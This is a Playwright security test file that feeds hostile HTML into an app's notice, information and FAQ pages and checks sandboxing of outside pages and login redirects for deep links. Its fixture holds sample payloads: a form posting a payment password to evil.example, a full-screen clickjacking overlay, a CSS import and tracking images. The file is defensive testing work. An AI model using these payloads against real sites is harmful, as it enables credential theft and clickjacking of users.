/**
 * The operator's content turned hostile: markup that tries to move, cover or load on each
 * surface that shows server markup, outside pages that try to reach into the app, and
 * advert links that try to skip the login.
 */
import type { Locator, Page, Request } from '@playwright/test'
import { expect, test, type OperatorControls } from './fixtures'
import { openHome, RIDER } from './helpers'

const HOSTILE = [
  '<p class="hostile-text">正文照常显示</p>',
  '<a href="https://evil.example/cover" style="position:fixed;inset:0;z-index:99999;display:block;background:rgba(255,0,0,.3)">全屏</a>',
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:#fff;z-index:50">盖住</div>',
  '<style>.ks-header{display:none}</style><style>@import url(https://evil.example/x.css);</style>',
  '<form action="https://evil.example/steal"><input name="payPassword" value="123456"><button>提交</button></form>',
  '<p><a HREF="#/wallet-withdraw" class="hostile-withdraw">办理退款</a></p>',
  '<p><a\nhref="https://evil.example/out" target="_blank" class="hostile-out">外链</a></p>',
  '<img src="https://tracker.example/p.gif"><div style="background:url(https://tracker.example/b.png)">背景</div>',
].join('')

/** Every request the page makes to a host other than the operator's. */
function outsideRequests(page: Page): string[] {
  const seen: string[] = []
  page.on('request', (request: Request) => {
    const { hostname } = new URL(request.url())
    if (hostname !== '127.0.0.1' && !request.url().startsWith('data:')) seen.push(request.url())
  })
  return seen
}

async function tap(page: Page, target: Locator): Promise<void> {
  const box = await target.boundingBox()
  if (!box) throw new Error('nothing to tap')
  await page.touchscreen.tap(box.x + box.width / 2, box.y + box.height / 2)
}

/** The detail reply of `path` with its `content` replaced by the hostile markup. */
async function hostileReply(page: Page, path: string): Promise<void> {
  await page.route(`**${path}`, async (route) => {
    const real = await route.fetch()
    const item = (await real.json()) as Record<string, unknown>
    await route.fulfill({ response: real, json: { ...item, content: HOSTILE } })
  })
}

const SURFACES: {
  name: string
  path: string
  content: string
  open(page: Page): Promise<void>
}[] = [
  {
    name: 'a notice',
    path: '/rest/ksInformationService/getInfoById',
    content: '.information-detail-content',
    open: async (page) => {
      await page.locator('.home-notice-item').nth(1).click()
      await expect(page).toHaveURL(/#\/information-detail$/)
    },
  },
  {
    name: 'an information item',
    path: '/rest/ksInformationService/getInfoById',
    content: '.information-detail-content',
    open: async (page) => {
      await page.locator('.home-announcement').first().click()
      await expect(page).toHaveURL(/#\/information-detail$/)
    },
  },
  {
    name: 'a common problem',
    path: '/rest/ksCommonProblem/getDetail',
    content: '.common-problem-content',
    open: async (page) => {
      await page.goto(page.url().replace(/#.*$/, '#/feedback'))
      await page.locator('.feedback-problem').first().click()
      await expect(page).toHaveURL(/#\/feedback-commonProblem$/)
    },
  },
]

for (const surface of SURFACES) {
  test(`the markup of ${surface.name} neither moves, covers nor loads anything, and back still works`, async ({
    page,
    operator,
  }) => {
    await hostileReply(page, surface.path)
    const outside = outsideRequests(page)
    await openHome(page, operator.url)
    const before = page.url()
    await surface.open(page)
    const content = page.locator(surface.content)
    await expect(content.locator('.hostile-text')).toHaveText('正文照常显示')

    await expect(content.locator('form, input, button, style')).toHaveCount(0)
    const header = page.locator('.ks-header').last()
    await expect(header).toBeVisible()
    // The header's back button is what a finger at its centre meets, once the screen has slid in.
    const back = header.locator('.ks-header-back')
    await expect
      .poll(() =>
        back.evaluate((button) => {
          const { left, top, width, height } = button.getBoundingClientRect()
          const met = document.elementFromPoint(left + width / 2, top + height / 2)
          return met === button || button.contains(met)
            ? 'the back button'
            : (met?.outerHTML.slice(0, 120) ?? 'nothing')
        }),
      )
      .toBe('the back button')

    // A link to a screen of the app is inert.
    const screen = page.url()
    await tap(page, content.locator('.hostile-withdraw'))
    await page.waitForTimeout(400)
    await expect(page).toHaveURL(screen)
    expect(outside).toEqual([])

    // A web link opens in the outside-page view over the screen, not in the app's window.
    await tap(page, content.locator('.hostile-out'))
    const view = page.locator('.ks-webview')
    await expect(view.locator('iframe')).toHaveAttribute('src', 'https://evil.example/out')
    await expect(page).toHaveURL(screen)
    await tap(page, view.locator('.ks-webview-close'))
    await expect(view).toHaveCount(0)

    // A second tap apart from the one that closed the view: where both fall on one spot, a quick
    // pair is one double tap, whose second tap the app swallows.
    await page.waitForTimeout(1100)
    await tap(page, back)
    await expect(page).not.toHaveURL(screen)
    if (surface.name !== 'a common problem') await expect(page).toHaveURL(before)
  })
}

/** What a script of the frame can reach of the app. */
async function reachFromFrame(page: Page): Promise<Record<string, string>> {
  const frameElement = await page.locator('.ks-webview-page').elementHandle()
  const frame = await frameElement!.contentFrame()
  await frame!.waitForLoadState()
  return frame!.evaluate(async () => {
    const attempt = (read: () => unknown): string => {
      try {
        const value = read()
        return value === undefined || value === null ? 'nothing' : `read: ${String(value).slice(0, 40)}`
      } catch {
        return 'refused'
      }
    }
    const databases = await (async () => {
      try {
        const list = await indexedDB.databases()
        return list.length === 0 ? 'nothing' : `read: ${list.map((db) => db.name).join(',')}`
      } catch {
        return 'refused'
      }
    })()
    return {
      document: attempt(() => window.parent.document.title),
      storage: attempt(() => window.parent.localStorage.getItem('user')),
      ownStorage: attempt(() => localStorage.getItem('user')),
      databases,
    }
  })
}

async function homeAdvert(operator: OperatorControls, href: string, label = '澜屿新闻'): Promise<void> {
  await operator.post('adverts', {
    positions: { tkvn_advert_home_0001: { validityPeriod: 600, list: [{ id: 901, label, href }] } },
  })
}

test.describe('an outside page in the app', () => {
  test('the home advert’s news page runs on its own origin and reaches nothing of the app', async ({
    page,
    operator,
  }) => {
    await homeAdvert(operator, 'news-demo/')
    await openHome(page, operator.url)
    await signInHere(page)
    await page.locator('.home-adverts .home-advert').first().click()
    const src = await page.locator('.ks-webview-page').getAttribute('src')
    expect(new URL(src!).origin).toBe(new URL(operator.running.pagesUrl).origin)
    const reached = await reachFromFrame(page)
    expect(reached.document).toBe('refused')
    expect(reached.storage).toBe('refused')
    expect(reached.ownStorage).toBe('nothing')
    expect(reached.databases).toBe('nothing')
  })

  test('a page at the app’s own address runs without the app’s origin', async ({ page, operator }) => {
    await homeAdvert(operator, `${operator.url}?outside=1`, '本站页面')
    await openHome(page, operator.url)
    await signInHere(page)
    await page.locator('.home-adverts .home-advert').first().click()
    await expect(page.locator('.ks-webview-page')).toHaveAttribute('sandbox', /^(?!.*allow-same-origin)/)
    const reached = await reachFromFrame(page)
    expect(reached).toEqual({ document: 'refused', storage: 'refused', ownStorage: 'refused', databases: 'refused' })
  })
})

async function signInHere(page: Page, rider: { phone: string; password: string } = RIDER): Promise<void> {
  const home = page.url()
  await page.goto(home.replace(/#.*$/, '#/user-login'))
  await logIn(page, rider)
  await expect(page).toHaveURL(/#\/root-tabs\/home$/)
  await expect(page.locator('.home-adverts .home-advert').first()).toBeVisible()
}

async function logIn(page: Page, rider: { phone: string; password: string }): Promise<void> {
  await expect(page).toHaveURL(/#\/user-login$/)
  const form = page.locator('.login-password')
  await form.locator('input[name=phone]').fill(rider.phone)
  await form.locator('input[name=password]').fill(rider.password)
  await form.locator('.ks-form-submit').click()
}

const STAFF = { phone: '13800000002', password: 'staff1234' }

test.describe('an advert link to a screen of the user’s own, signed out', () => {
  for (const [link, rider, arrives] of [
    ['app://wallet-withdraw', RIDER, /#\/wallet-withdraw$/],
    ['app://set-pay-pwd', RIDER, /#\/set-pay-pwd$/],
    ['app://bike', STAFF, /#\/bike$/],
  ] as const) {
    test(`${link} opens the login, and after it the screen`, async ({ page, operator }) => {
      await homeAdvert(operator, link, '办理退款')
      await openHome(page, operator.url)
      await page.locator('.home-adverts .home-advert').first().click()
      await expect(page).toHaveURL(/#\/user-login$/)
      await page.waitForTimeout(500)
      await expect(page).toHaveURL(/#\/user-login$/)
      await logIn(page, rider)
      await expect(page).toHaveURL(arrives)
      if (link === 'app://bike') {
        const src = await page.locator('.ks-webview-page').getAttribute('src')
        expect(new URL(src!).searchParams.get('phoneNumber')).toBe(rider.phone)
      }
    })
  }

  test('an address of such a screen, typed or reloaded, opens the login too', async ({ page, operator }) => {
    await openHome(page, operator.url)
    await page.goto(`${operator.url}#/wallet-withdraw`)
    await expect(page).toHaveURL(/#\/user-login$/)
    await page.reload()
    await expect(page).toHaveURL(/#\/user-login$/)
    await expect(page.locator('.balance-withdraw, .wallet-withdraw')).toHaveCount(0)
  })
})
